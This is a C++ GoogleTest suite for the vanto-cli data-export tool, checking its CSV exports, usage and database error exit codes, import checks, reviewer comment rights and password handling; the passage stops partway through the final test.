#include "browse/catalog_query.h"
#include "browse/cost_query.h"
#include "browse/measure_list.h"
#include "browse/measure_query.h"
#include "db/dataset.h"
#include "db/scratch_db.h"
#include "export/csv_writer.h"
#include "impacts/energy_impacts.h"
#include "impacts/meas_en_imp.h"
#include "settings/password_store.h"
#include "settings/startup_options.h"
#include "support/local_measure_positions.h"
#include "support/pg_env.h"
#include "support/spreadsheet_csv.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QLocale>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <algorithm>
#include <array>
#include <csignal>
#include <gtest/gtest.h>
#include <string>
#include <unistd.h>

using namespace vanto;

namespace {

QString cliPath() {
    char exe[4096] = {};
    const ssize_t n = readlink("/proc/self/exe", exe, sizeof exe - 1);
    return QFileInfo(QString::fromLocal8Bit(exe, static_cast<int>(n > 0 ? n : 0)))
        .dir()
        .filePath("../vanto-cli");
}

struct CliRun {
    int exitCode = -1;
    std::string out;
    std::string err;
    std::string all() const { return out + err; }
};

std::string read(const QString& file) {
    QFile f(file);
    if (!f.open(QIODevice::ReadOnly))
        return {};
    return f.readAll().toStdString();
}

void write(const QString& file, const QString& text) {
    QFile f(file);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly | QIODevice::Truncate));
    f.write(text.toUtf8());
}

// The lines of an export file (split at CR LF) without line 2, whose time stamp differs from
// run to run.
std::string withoutTimestamp(const std::string& text) {
    const std::size_t first = text.find("\r\n");
    const std::size_t second = text.find("\r\n", first + 2);
    if (first == std::string::npos || second == std::string::npos)
        return text;
    return text.substr(0, first + 2) + text.substr(second + 2);
}

// The data lines of an export file: after the column-title line, and without the closing empty
// line of a single download.
std::string dataLines(const std::string& text) {
    const std::size_t titles = text.find("\"EnergyImpactID\"");
    const std::size_t start = text.find("\r\n", titles) + 2;
    std::string data = text.substr(start);
    if (data.size() >= 2 && data.compare(data.size() - 2, 2, "\r\n") == 0 &&
        (data.size() == 2 || data.compare(data.size() - 4, 4, "\r\n\r\n") == 0))
        data.erase(data.size() - 2);
    return data;
}

std::string titleLine(const std::string& text) {
    const std::size_t titles = text.find("\"EnergyImpactID\"");
    return text.substr(titles, text.find("\r\n", titles) - titles);
}

// vanto-cli run as a user would, against the local server: a deployment file naming it, a
// settings folder with no remembered password and libpq's password file with the demo accounts.
// The child has no terminal, so it never waits for a typed password.
class Cli : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(QFileInfo::exists(cliPath())) << cliPath().toStdString();
        ASSERT_TRUE(dir.isValid());
        QLocale::setDefault(QLocale::c());
        QDir().mkpath(settingsDir());
        writeSettings("[LogIn]\nUser=rezavavev\nPassword=none\n");
        write(path("deploy.ini"), test::demoDeployText());
        writePgpass({{test::demoAccount("PublicUser"), test::demoAccount("PublicPassword")},
                     {test::kScratchRole, test::kScratchPassword}});
        test::connectTo(db, QStringLiteral("exante"));
        demoData = db.queryValue("SELECT count(*) FROM meas.\"MeasureExt\"").toLongLong() > 0;
    }
    void TearDown() override { QLocale::setDefault(QLocale::system()); }

    QString path(const QString& name) const { return dir.filePath(name); }
    QString settingsDir() const { return dir.filePath("settings"); }
    void writeSettings(const QString& ini) { write(QDir(settingsDir()).filePath("VANTO.ini"), ini); }

    void writePgpass(const std::vector<std::pair<QString, QString>>& accounts) {
        QString text;
        for (const auto& [user, password] : accounts)
            text +=
                QStringLiteral("%1:%2:*:%3:%4\n").arg(test::pgHost()).arg(test::pgPort()).arg(user, password);
        write(path("pgpass"), text);
        QFile::setPermissions(path("pgpass"), QFileDevice::ReadOwner | QFileDevice::WriteOwner);
    }

    QProcessEnvironment environment() const {
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert("PGPASSFILE", dir.filePath("pgpass"));
        env.insert("VANTO_SETTINGS_DIR", settingsDir());
        env.insert("VANTO_DEPLOY", dir.filePath("deploy.ini"));
        env.insert("HOME", dir.path());
        env.insert("LC_ALL", "C.UTF-8");
        env.remove("DBUS_SESSION_BUS_ADDRESS");
        env.remove("PGPASSWORD");
        return env;
    }

    void startCli(QProcess& process, const QStringList& args) const {
        process.setProcessEnvironment(environment());
        process.setChildProcessModifier([] { setsid(); });
        process.start(cliPath(), args);
        ASSERT_TRUE(process.waitForStarted());
    }

    CliRun cli(const QStringList& args) const {
        QProcess process;
        startCli(process, args);
        EXPECT_TRUE(process.waitForFinished(120000));
        return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1,
                process.readAllStandardOutput().toStdString(), process.readAllStandardError().toStdString()};
    }

    CsvHeaderInfo header(const SelectionOptions& options) const {
        CsvHeaderInfo info;
        info.databaseName = "exante";
        info.userName = "rezavavev";
        info.programCaption = programCaption("Current Ex Ante data", options);
        return info;
    }

    // The export the program's download writes for a statement, through a data set.
    std::string programExport(const StatementText& statement, const QString& label,
                              const SelectionOptions& options, const CsvExportRules& rules = {}) {
        DataSet ds(&db);
        ds.setSql(statement.sql());
        ds.setParams(statement.paramValues());
        ds.open();
        ExportDataSetToCSV(path("program.csv"), false, ds, label, header(options), rules);
        return read(path("program.csv"));
    }

    QTemporaryDir dir;
    Connection db;
    bool demoData = false;
};

TEST_F(Cli, HelpForEveryCommand) {
    const std::vector<std::pair<QStringList, std::string>> cases{
        {{"--help"}, "usage: vanto-cli COMMAND"},
        {{"export", "--help"}, "usage: vanto-cli export catalog|measures|costs|support NAME|comments"},
        {{"impacts", "--help"}, "usage: vanto-cli impacts --measure ID"},
        {{"sql", "--help"}, "usage: vanto-cli sql catalog|measures|costs|impacts"},
        {{"workbook", "--help"}, "usage: vanto-cli workbook exante (--catalog | --measure) ID..."},
    };
    for (const auto& [args, usage] : cases) {
        const CliRun run = cli(args);
        EXPECT_EQ(run.exitCode, 0) << args.join(' ').toStdString();
        EXPECT_EQ(run.out.rfind(usage, 0), 0u) << run.out;
        EXPECT_NE(run.out.find(args[0] == "--help"
                                   ? "Exit codes: 0 done, 1 usage, 2 connection or database error"
                                   : "--server VALUE"),
                  std::string::npos)
            << run.out;
    }
}

// Every command that runs a batch takes --connections, and its help says so.
TEST_F(Cli, TheHelpOfEveryBatchCommandNamesConnections) {
    for (const char* command : {"impacts", "weight", "xmeasure", "meas-en-imp", "cev"}) {
        const CliRun run = cli({command, "--help"});
        EXPECT_EQ(run.exitCode, 0) << command;
        EXPECT_NE(run.out.find("  --connections VALUE"), std::string::npos) << command << ":\n" << run.out;
    }
}

TEST_F(Cli, UsageErrorsExitWithOneAndWriteNothing) {
    const QString out = path("never.csv");
    const std::vector<std::pair<QStringList, std::string>> cases{
        {{}, "no command given"},
        {{"frobnicate"}, "unknown command frobnicate"},
        {{"export", "--out", out}, "export needs a table"},
        {{"export", "bogus", "--out", out}, "unknown table bogus"},
        {{"export", "catalog"}, "--out FILE is required"},
        {{"export", "catalog", "--out"}, "--out needs a value"},
        {{"export", "support", "--out", out}, "export support needs the support table's label"},
        {{"export", "catalog", "extra", "--out", out}, "unexpected argument extra"},
        {{"export", "catalog", "--frobnicate", "--out", out}, "unknown option --frobnicate"},
        {{"export", "catalog", "--append=yes", "--out", out}, "--append takes no value"},
        {{"export", "catalog", "--status", "Bogus", "--out", out}, "--status: unknown value Bogus"},
        {{"export", "catalog", "--valid-from", "2020-13-01", "--out", out},
         "--valid-from takes a date as YYYY-MM-DD"},
        {{"export", "catalog", "--no-dates", "--valid-thru", "--out", out}, "--no-dates cannot be combined"},
        {{"impacts", "--out", out}, "give one of --measure ID, --measures-from FILE and --measure-list"},
        {{"impacts", "--measure", "A", "--measure-list", "--out", out}, "give one of --measure ID"},
        {{"impacts", "--measure-list", "--qualifier", "Q", "--out", out}, "--qualifier goes with --measure"},
        {{"sql"}, "sql needs one of catalog, measures, costs, impacts"},
        {{"sql", "tables"}, "unknown statement tables"},
        {{"sql", "impacts"}, "sql impacts needs --measure ID"},
    };
    for (const auto& [args, message] : cases) {
        const CliRun run = cli(args);
        EXPECT_EQ(run.exitCode, 1) << args.join(' ').toStdString();
        EXPECT_NE(run.err.find("vanto-cli: " + message), std::string::npos) << run.err;
        EXPECT_EQ(run.out, "") << args.join(' ').toStdString();
        EXPECT_FALSE(QFile::exists(out)) << args.join(' ').toStdString();
    }
}

TEST_F(Cli, APasswordOnTheCommandLineIsRefusedAndNeverRepeated) {
    const QString secret = "Sekr3t-on-the-line";
    const std::vector<QStringList> cases{
        {"export", "catalog", "--password=" + secret, "--out", path("p.csv")},
        {"export", "catalog", "--password", secret, "--out", path("p.csv")},
        {"impacts", "--measure-list", "--passwd=" + secret, "--out", path("p.csv")},
        {"--password=" + secret},
    };
    for (const QStringList& args : cases) {
        const CliRun run = cli(args);
        EXPECT_EQ(run.exitCode, 1);
        EXPECT_EQ(run.all().find(secret.toStdString()), std::string::npos) << run.all();
        EXPECT_FALSE(QFile::exists(path("p.csv")));
    }
}

TEST_F(Cli, SqlPrintsTheStatementOfTheOptionsFromSettingsAndFlags) {
    writeSettings("[LogIn]\nUser=rezavavev\nPassword=none\n"
                  "[StatusOptions]\nProposed=0\n"
                  "[ExAnteOptions]\nSCG=0\nOther=0\n"
                  "[MeasureOptions]\nValidDates=1\nStartDate=1 Jan 2016\nEndDate=31 Dec 2017\n");
    SelectionOptions fromSettings;
    fromSettings.proposed = false;
    fromSettings.scg = fromSettings.paOther = false;
    fromSettings.validDates = true;
    fromSettings.startDate = QDate(2016, 1, 1);
    fromSettings.endDate = QDate(2017, 12, 31);
    fromSettings.recomputeAllPAs();
    SelectionOptions flagged = fromSettings;
    flagged.available = false;
    flagged.proposed = true;
    flagged.pge = flagged.sce = flagged.sdg = flagged.scg = false;
    flagged.paOther = true;
    flagged.startDate = QDate(2018, 1, 1);
    flagged.validThru = false;
    flagged.recomputeAllPAs();

    auto printed = [](const StatementText& s) {
        std::string text;
        for (const QString& line : s.logLines())
            if (!line.isEmpty())
                text += line.toStdString() + "\n";
        for (std::size_t i = 0; i < s.params.size(); ++i)
            text += "-- $" + std::to_string(i + 1) + " = '" + s.params[i].toStdString() + "'\n";
        return text;
    };
    const std::vector<std::tuple<QStringList, std::string>> cases{
        {{"sql", "catalog"}, printed(measureCatalogStatement(fromSettings))},
        {{"sql", "costs"}, printed(measCostStatement(fromSettings))},
        {{"sql", "catalog", "--status", "Proposed", "--pa", "Other", "--valid-from", "2018-01-01"},
         printed(measureCatalogStatement(flagged))},
        {{"sql", "catalog", "--no-settings"}, printed(measureCatalogStatement(SelectionOptions{}))},
        {{"sql", "measures", "--no-settings"},
         printed(measureQualifierStatement(SelectionOptions{})) +
             printed(measureStatement(SelectionOptions{}, {}))},
    };
    for (const auto& [args, expected] : cases) {
        const CliRun run = cli(args);
        EXPECT_EQ(run.exitCode, 0) << run.err;
        EXPECT_EQ(run.out, expected) << args.join(' ').toStdString();
    }
}

TEST_F(Cli, ExportsWriteTheProgramsStatementsInTheProgramsLayout) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    SelectionOptions options;
    options.available = true;
    options.proposed = false;
    options.sdg = options.scg = options.paOther = false;
    options.recomputeAllPAs();
    const QStringList flags{"--status", "Available", "--pa", "PGE,SCE"};

    CliRun run = cli(QStringList{"export", "catalog", "--out", path("catalog.csv")} + flags);
    ASSERT_EQ(run.exitCode, 0) << run.err;
    EXPECT_EQ(withoutTimestamp(read(path("catalog.csv"))),
              withoutTimestamp(programExport(measureCatalogStatement(options), "Implementation", options)));

    run = cli(QStringList{"export", "costs", "--out", path("costs.csv")} + flags);
    ASSERT_EQ(run.exitCode, 0) << run.err;
    EXPECT_EQ(withoutTimestamp(read(path("costs.csv"))),
              withoutTimestamp(programExport(measCostStatement(options), "MeasureCost", options)));

    run = cli({"export", "measures", "--no-settings", "--out", path("measures.csv")});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    const SelectionOptions defaults;
    DataSet qualifiers(&db);
    qualifiers.setSql(measureQualifierStatement(defaults).sql());
    qualifiers.open();
    QStringList groups;
    for (int r = 0; r < qualifiers.recordCount(); ++r)
        if (!groups.contains(qualifiers.field("MeasQualifierGroup").asString(qualifiers.recordAt(r))))
            groups << qualifiers.field("MeasQualifierGroup").asString(qualifiers.recordAt(r));
    const std::string measures = read(path("measures.csv"));
    EXPECT_EQ(withoutTimestamp(measures),
              withoutTimestamp(programExport(measureStatement(defaults, groups), "Measure", defaults,
                                             CsvExportRules::measureDefinitions(qualifiers))));
    EXPECT_NE(measures.find("\"RCLW-001-Q\",\"RCLW-001-T1\",\"Standard\","), std::string::npos);
    EXPECT_NE(
        measures.find(
            "\"ExAnte2013\",\"Tier1_2013\",\"ExAnte2017\",\"Tier1_2017\",\"ExAnte2015\",\"Tier2\",\r\n"),
        std::string::npos);

    run = cli({"export", "support", "Program Administrators", "--no-settings", "--out", path("support.csv")});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    StatementText supportSql;
    supportSql.lines
        << db.queryValue(
                 "SELECT \"SQL\" FROM spt.\"SupportTables\" WHERE \"Label\" = 'Program Administrators'")
               .toString();
    EXPECT_EQ(withoutTimestamp(read(path("support.csv"))),
              withoutTimestamp(programExport(supportSql, "PA", defaults, CsvExportRules::supportTable())));
    EXPECT_EQ(read(path("support.csv")).rfind("exante database tables: PA\r\n", 0), 0u);
}

// The technologies tab's download of a type: its label, the parameter columns in their order and
// one line per technology; --list prints the types.
TEST_F(Cli, ExportTechnologyWritesTheTypesTableAndListsTheTypes) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    CliRun run = cli({"export", "technology", "--type", "2", "--no-settings", "--out", path("tech.csv")});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    const std::string file = read(path("tech.csv"));
    EXPECT_EQ(file.rfind("exante database tables: Technology: Interior Lighting: LED Fixture\r\n", 0), 0u)
        << file;
    EXPECT_NE(
        file.find("\r\n\r\n\"TechID\",\"TechSource\",\"Scale_Basis_Type\",\"Scale_Basis_Value\",\"Lumens\","
                  "\"Watts\",\"Ref_ID\",\"Tech Desc\",\r\n"),
        std::string::npos)
        << file;
    EXPECT_NE(file.find("\r\n\"LED-Troffer-2x4-33W\",\"TARN2019\",\"Watts\",\"33\",\"4000\",\"33\","
                        "\"FL-T8-3L-4ft-88W\",\"LED troffer 2x4, 33 W\",\r\n"),
              std::string::npos)
        << file;
    const long long technologies =
        db.queryValue(
              "SELECT count(DISTINCT \"TechName\") FROM tech.\"TechID2Param\" x JOIN tech.\"Technology\" t "
              "ON t.\"Name\" = x.\"TechName\" WHERE t.\"TypeID\" = 2")
            .toLongLong();
    // Four header lines, the titles, a line per technology and the closing empty line.
    EXPECT_EQ(std::count(file.begin(), file.end(), '\n'), 4 + 1 + technologies + 1);

    run = cli({"export", "technology", "--list", "--no-settings"});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    EXPECT_EQ(run.out.rfind("Index\tTechGroup\tTechType\tTechTypeDesc\n", 0), 0u) << run.out;
    EXPECT_NE(run.out.find("\n19\tMotors\tVFD\tVariable Frequency Drive\n"), std::string::npos) << run.out;
    const long long types = db.queryValue("SELECT count(*) FROM tech.\"TechType\"").toLongLong();
    EXPECT_EQ(std::count(run.out.begin(), run.out.end(), '\n'), types + 1);

    const std::vector<std::pair<QStringList, std::string>> refused{
        {{"export", "technology", "--out", path("t.csv")},
         "export technology needs one of --type INDEX and --list"},
        {{"export", "technology", "--type", "two", "--out", path("t.csv")},
         "--type needs the technology type's index"},
        {{"export", "technology", "--type", "2"}, "--out FILE is required"},
        {{"export", "technology", "--type", "999", "--no-settings", "--out", path("t.csv")},
         "there is no technology type 999"},
    };
    for (const auto& [args, message] : refused) {
        run = cli(args);
        EXPECT_EQ(run.exitCode, 1) << args.join(' ').toStdString();
        EXPECT_NE(run.err.find(message), std::string::npos) << run.err;
    }
    EXPECT_FALSE(QFileInfo::exists(path("t.csv")));
}

// import-check reads a local file as the import does and prints the rows it would add; a file
// that is no local data exits with 1.
TEST_F(Cli, ImportCheckPrintsTheRowsALocalFileWouldAdd) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    DataSet measure(&db);
    measure.setSql("SELECT * FROM meas.\"MeasureExt\" WHERE \"MeasureID\" = 'CLEDIE-001'");
    measure.open();
    ASSERT_EQ(measure.recordCount(), 1);
    const QStringList& positions = vanto::test::localMeasurePositions();
    // The measure's line; `emptied` left empty.
    const auto lineOf = [&](const QString& emptied) {
        QString line;
        for (const QString& name : positions) {
            if (name.isEmpty() || name == emptied) {
                line += ",";
                continue;
            }
            const int c = measure.fieldIndex(name);
            const FieldInfo& field = measure.fields()[static_cast<std::size_t>(c)];
            QString value = measure.asString(0, c);
            if (field.name == "MeasureID")
                value = "LOCAL-9";
            else if (field.name == "Description")
                value = "Local \"copy\", scaled";
            else if (value.isEmpty() && field.type == FieldType::Date)
                value = "1/1/2020";
            else if (value.isEmpty() && field.type != FieldType::Text)
                value = field.type == FieldType::Boolean ? "False" : "0";
            line += "\"" + QString(value).replace("\"", "\"\"") + "\",";
        }
        return line;
    };
    const QString line = lineOf({});
    write(path("local.csv"), "\"; VANTO local measure file\"\r\n\"; test\"\r\n\"; one\"\r\n" + line + "\r\n");
    CliRun run = cli({"import-check", path("local.csv"), "--as", "measures", "--no-settings"});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    EXPECT_EQ(run.out.rfind("exante database tables: Measure\r\n", 0), 0u) << run.out;
    EXPECT_NE(run.out.find("\"LOCAL-9\","), std::string::npos) << run.out;
    EXPECT_NE(run.out.find("\"Local \"\"copy\"\", scaled\","), std::string::npos) << run.out;
    EXPECT_NE(
        run.err.find("Local data import: 1 lines read, 3 lines skipped, 0 fields defaulted, 1 rows added."),
        std::string::npos)
        << run.err;
    EXPECT_EQ(db.queryValue("SELECT count(*) FROM meas.\"Measure\" WHERE \"MeasureID\" = 'LOCAL-9'").toInt(),
              0);

    // A defaulted field is no question: the Boolean without a value is FALSE, and the file is read.
    ASSERT_EQ(measure.fields()[static_cast<std::size_t>(measure.fieldIndex("TechBased"))].type,
              FieldType::Boolean);
    write(path("defaulted.csv"), "\"; VANTO local measure file\"\r\n" + lineOf("TechBased") + "\r\n");
    run = cli({"import-check", path("defaulted.csv"), "--as", "measures", "--no-settings"});
    EXPECT_EQ(run.exitCode, 0) << run.err;
    EXPECT_NE(
        run.err.find("Local data import: 1 lines read, 1 lines skipped, 1 fields defaulted, 1 rows added."),
        std::string::npos)
        << run.err;
    EXPECT_EQ(run.err.find("is not a local data file"), std::string::npos) << run.err;

    // Only a file of which no line is read holds no local data.
    write(path("comments.csv"), "\"; VANTO local measure file\"\r\nshort\r\n");
    run = cli({"import-check", path("comments.csv"), "--as", "measures", "--no-settings"});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.err.find("is not a local data file"), std::string::npos) << run.err;
    run = cli({"import-check", path("missing.csv"), "--as", "measures", "--no-settings"});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.err.find("Cannot read the file"), std::string::npos) << run.err;
    run = cli({"import-check", path("local.csv"), "--as", "costs"});
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_NE(run.err.find("--as needs measures, catalog or impacts"), std::string::npos) << run.err;
}

// --as impacts: the first 29 values of a line onto the energy impacts' columns, printed as the
// impacts download writes them; the database keeps no such impacts.
TEST_F(Cli, ImportCheckReadsLocalEnergyImpacts) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    const QString line =
        R"("LOCAL-EI","2020","Local, ""quoted"" source","1/1/2020","PGE","Com","Ex","rDXGF","CZ12","Lamp",)"
        R"("1","0","Watts","100.5","0.02","0","110","0.025","0","50.25","0.01","0","55","0.0125","0",)"
        R"("Ltg-Int","Gas-Any","0","Small office","ignored beyond the 29th")";
    write(path("impacts.csv"), "! local energy impacts\r\n" + line + "\r\n");
    CliRun run = cli({"import-check", path("impacts.csv"), "--as", "impacts", "--no-settings"});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    EXPECT_EQ(run.out.rfind("exante database tables: EnImpact\r\n", 0), 0u) << run.out;
    EXPECT_NE(run.out.find("\"LOCAL-EI\",\"2020\",\"Local, \"\"quoted\"\" source\","), std::string::npos)
        << run.out;
    EXPECT_NE(run.out.find("\"Ltg-Int\",\"Gas-Any\",\"0\",\"Small office\",\"\","), std::string::npos)
        << run.out;
    EXPECT_EQ(run.out.find("ignored beyond"), std::string::npos) << run.out;
    EXPECT_NE(
        run.err.find("Local data import: 1 lines read, 1 lines skipped, 0 fields defaulted, 1 rows added."),
        std::string::npos)
        << run.err;
    EXPECT_EQ(
        db.queryValue("SELECT count(*) FROM exante.\"EnergyImpact\" WHERE \"EnergyImpactID\" = 'LOCAL-EI'")
            .toInt(),
        0);

    // Plain words are read as lines: every field they cannot fill takes its default, and the
    // summary says so.
    write(path("words.csv"), "Plain words on a line of text,\nand another line of plain words\n");
    run = cli({"import-check", path("words.csv"), "--as", "impacts", "--no-settings"});
    EXPECT_EQ(run.exitCode, 0) << run.err;
    EXPECT_NE(run.err.find("Local data import: 2 lines read, 0 lines skipped, "), std::string::npos)
        << run.err;
    EXPECT_EQ(run.err.find(" 0 fields defaulted"), std::string::npos) << run.err;
}

TEST_F(Cli, AppendingAddsAnEmptyLineAndDataLinesOnly) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    ASSERT_EQ(cli({"export", "comments", "--out", path("c.csv")}).exitCode, 0);
    const std::string first = read(path("c.csv"));
    ASSERT_EQ(cli({"export", "comments", "--append", "--out", path("c.csv")}).exitCode, 0);
    const std::size_t data = first.find("\r\n", first.find("\"table\",")) + 2;
    EXPECT_EQ(read(path("c.csv")), first + "\r\n" + first.substr(data));
    EXPECT_EQ(first.find("\"user\""), std::string::npos); // the public view names no authors
}

// The measure-list export loaded ahead on extra connections writes what one statement at a time
// writes; the header's creation time aside (line 2), the files are equal.
TEST_F(Cli, MeasureListExportOnExtraConnectionsEqualsOneStatementAtATime) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    const auto exported = [this](const QString& connections) {
        const QString file = path("list-" + connections + ".csv");
        const CliRun run = cli({"impacts", "--measure-list", "--all-qualifiers", "--extended",
                                "--all-vintages", "--connections", connections, "--out", file});
        EXPECT_EQ(run.exitCode, 0) << run.err;
        std::string text = read(file);
        const std::size_t second = text.find("\r\n") + 2;
        return text.erase(second, text.find("\r\n", second) + 2 - second);
    };
    const std::string oneAtATime = exported("0");
    EXPECT_GT(oneAtATime.size(), 100'000u);
    EXPECT_TRUE(exported("3") == oneAtATime);
    const CliRun wrong = cli({"impacts", "--measure-list", "--connections", "17", "--out", path("x.csv")});
    EXPECT_EQ(wrong.exitCode, 1);
    EXPECT_NE(wrong.err.find("--connections takes a number from 0 to 16"), std::string::npos) << wrong.err;
    EXPECT_FALSE(QFile::exists(path("x.csv")));
}

TEST_F(Cli, MeasureListExportHoldsThePerMeasureExportsOfEveryQualifier) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    const QStringList ids{"RCLW-001", "CCASE-001", "RREFR-001", "CLEDIE-001", "XLEDPRG-001"};
    write(path("measures.txt"), "# measures of the test\n" + ids.join('\n') + "\n\n");
    CliRun run = cli({"impacts", "--measures-from", path("measures.txt"), "--all-qualifiers", "--extended",
                      "--out", path("list.csv")});
    ASSERT_EQ(run.exitCode, 0) << run.err;
    const std::string list = read(path("list.csv"));
    EXPECT_EQ(list.rfind("exante database tables: Energy Impacts\r\n", 0), 0u);
    EXPECT_NE(list.find(" as rezavavev by VANTO (v2.4.7).\r\n"), std::string::npos);

    // Each measure's qualifiers in the order the measure panel offers them, each exported alone.
    SelectionOptions options;
    BrowseServices services;
    services.connection = &db;
    services.options = &options;
    MeasureList measures(services);
    ASSERT_TRUE(measures.load());
    std::string expected;
    int loads = 0;
    for (int row = 0; row < measures.rowCount(); ++row) {
        measures.measures().setRecNo(row);
        const QString id = measures.panel().measureId.text;
        if (!ids.contains(id))
            continue;
        for (const QString& qualifier : measures.panel().qualifiers.items) {
            const QString file = path(QStringLiteral("one-%1.csv").arg(loads++));
            run = cli({"impacts", "--measure", id, "--qualifier", qualifier, "--extended", "--out", file});
            ASSERT_EQ(run.exitCode, 0)
                << id.toStdString() << " " << qualifier.toStdString() << ": " << run.err;
            const std::string one = read(file);
            EXPECT_EQ(titleLine(one), titleLine(list));
            expected += dataLines(one);
        }
    }
    EXPECT_GE(loads, ids.size() + 3); // RCLW-001 and CLEDIE-001 have several qualifiers
    EXPECT_EQ(dataLines(list), expected);
    EXPECT_GT(expected.size(), 10000u);
}

TEST_F(Cli, DatabaseErrorsExitWithTwoAndTheServersMessage) {
    CliRun run = cli({"export", "catalog", "--database", "nosuchdb", "--out", path("x.csv")});
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_NE(run.err.find("database \"nosuchdb\" does not exist"), std::string::npos) << run.err;
    EXPECT_FALSE(QFile::exists(path("x.csv")));

    // A role outside the data readers is refused by the server.
    test::ensureScratchDatabase();
    run = cli({"export", "catalog", "--user", test::kScratchRole, "--out", path("x.csv")});
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_NE(run.err.find("database error: permission denied for"), std::string::npos) << run.err;
    EXPECT_NE(run.err.find("(42501)"), std::string::npos) << run.err;
    EXPECT_FALSE(QFile::exists(path("x.csv")));

    run = cli({"export", "catalog", "--server", "/nonexistent/socket/dir", "--out", path("x.csv")});
    EXPECT_EQ(run.exitCode, 2);
    EXPECT_NE(run.err.find("database error:"), std::string::npos) << run.err;
}

TEST_F(Cli, AFileThatCannotBeWrittenExitsWithThree) {
    const CliRun run = cli({"export", "comments", "--out", path("missing/folder/c.csv")});
    EXPECT_EQ(run.exitCode, 3);
    EXPECT_NE(run.err.find("vanto-cli: Cannot create the file " + path("missing/folder/c.csv").toStdString()),
              std::string::npos)
        << run.err;
}

// The data lines of a comments export: between the column-title line and the closing empty line.
std::size_t commentLines(const std::string& text) {
    const std::size_t titles = text.find("\"table\",");
    const std::size_t end = text.rfind("\r\n\r\n");
    if (titles == std::string::npos || end == std::string::npos || end < titles)
        return 0;
    std::size_t lines = 0;
    for (std::size_t at = text.find("\r\n", titles); at < end; at = text.find("\r\n", at + 2))
        ++lines;
    return lines;
}

// With a reviewer's settings the export holds what the program shows that reviewer, who logs in
// as his own role: every comment with its author for a reader of all, the public ones only for a
// writer without that right.
TEST_F(Cli, CommentsExportFollowsTheReviewersRights) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    const test::PgSession admin(test::conninfo("exante"));
    const auto count = [&](const char* where) {
        return std::stoul(
            admin.exec(std::string(R"(SELECT count(*) FROM comment."Comments" WHERE )") + where).scalar());
    };
    const std::size_t all = count(R"("flag" >= 0)");
    const std::size_t shown = count(R"("flag" >= 0 AND "public")");
    ASSERT_NE(all, shown);
    PasswordStore store(settingsDir(), false);
    const struct {
        const char* user;
        const char* password;
        bool authors;
        std::size_t rows;
    } cases[] = {{"WriterUser", "WriterPassword", true, all}, {"ProxyUser", "ProxyPassword", false, shown}};
    for (const auto& c : cases) {
        const QString user = test::demoReviewer(c.user);
        writeSettings("[LogIn]\nUser=" + user +
                      "\nPassword=" + store.protect(test::demoReviewer(c.password)) + "\n");
        const CliRun run = cli({"export", "comments", "--out", path("c.csv")});
        ASSERT_EQ(run.exitCode, 0) << c.user << ": " << run.err;
        const std::string file = read(path("c.csv"));
        EXPECT_EQ(file.find("\"table\",\"fn1val\",\"timestamp\",\"user\",") != std::string::npos, c.authors)
            << c.user;
        EXPECT_EQ(commentLines(file), c.rows) << c.user;
        EXPECT_NE(file.find((" as " + user + ".\r\n").toStdString()), std::string::npos) << c.user;
    }
}

// A reviewer whose rights cannot be read (the look-up's backend ended while it waits on a lock)
// gets an error and exit 2, not the public rows in place of his.
TEST_F(Cli, CommentsExportOfAReviewerWhoseRightsCannotBeReadFails) {
    if (!demoData)
        GTEST_SKIP() << "no demo data";
    PasswordStore store(settingsDir(), false);
    writeSettings("[LogIn]\nUser=" + test::demoReviewer("WriterUser") +
                  "\nPassword=" + store.protect(test::demoReviewer("WriterPassword")) + "\n");
    Connection locker;
    test::connectTo(locker, "exante");
    locker.exec("BEGIN");
    // Altering the view the rights are read from holds it until the rollback: the look-up waits on it
    // (locking the view itself would also lock the role catalogs it reads, and with them every log-in).
    locker.exec(R"(ALTER VIEW config."Commenters" SET (security_barrier = false))");
    QProcess process;
    startCli(process, {"export", "comments", "--out", path("c.csv")});
    int waiting = 0;
    for (int i = 0; i < 600 && waiting == 0 && process.state() != QProcess::NotRunning; ++i) {
        process.waitForFinished(100);
        waiting = db.queryValue(R"(SELECT coalesce(max(pid), 0) FROM pg_stat_activity WHERE usename = $1
            AND wait_event_type = 'Lock')",
                                {test::demoReviewer("WriterUser")})
                      .toInt();
    }
    ASSERT_NE(waiting, 0) << "the rights look-up never waited on the lock";
    db.queryValue("SELECT pg_terminate_backend($1)", {waiting});
    ASSERT_TRUE(process.waitForFinished(60000));
    locker.exec("ROLLBACK");
    const std::string err = process.readAllStandardError().toStdString();
    EXPECT_EQ(process.exitCode(), 2) << err;
    EXPECT_NE(err.find("the comment rights of " + test::demoReviewer("WriterUser").toStdString() +
                       " cannot be read"),
              std::string::npos)
        << err;
    EXPECT_FALSE(QFile::exists(path("c.csv")));
}

TEST_F(Cli, TheRememberedPasswordConnectsAndNoPasswordIsEverShown) {
    const QString publicPassword = test::demoAccount("PublicPassword");
    writePgpass({});
    PasswordStore store(settingsDir(), false);
    writeSettings("[LogIn]\nUser=rezavavev\nPassword=" + store.protect(publicPassword) + "\n");
    ASSERT_EQ(read(QDir(settingsDir()).filePath("VANTO.ini")).find(publicPassword.toStdString()),
              std::string::npos);
    CliRun run = cli({"export", "comments", "--out", path("c.csv")});
    EXPECT_EQ(run.exitCode, 0) << run.err;
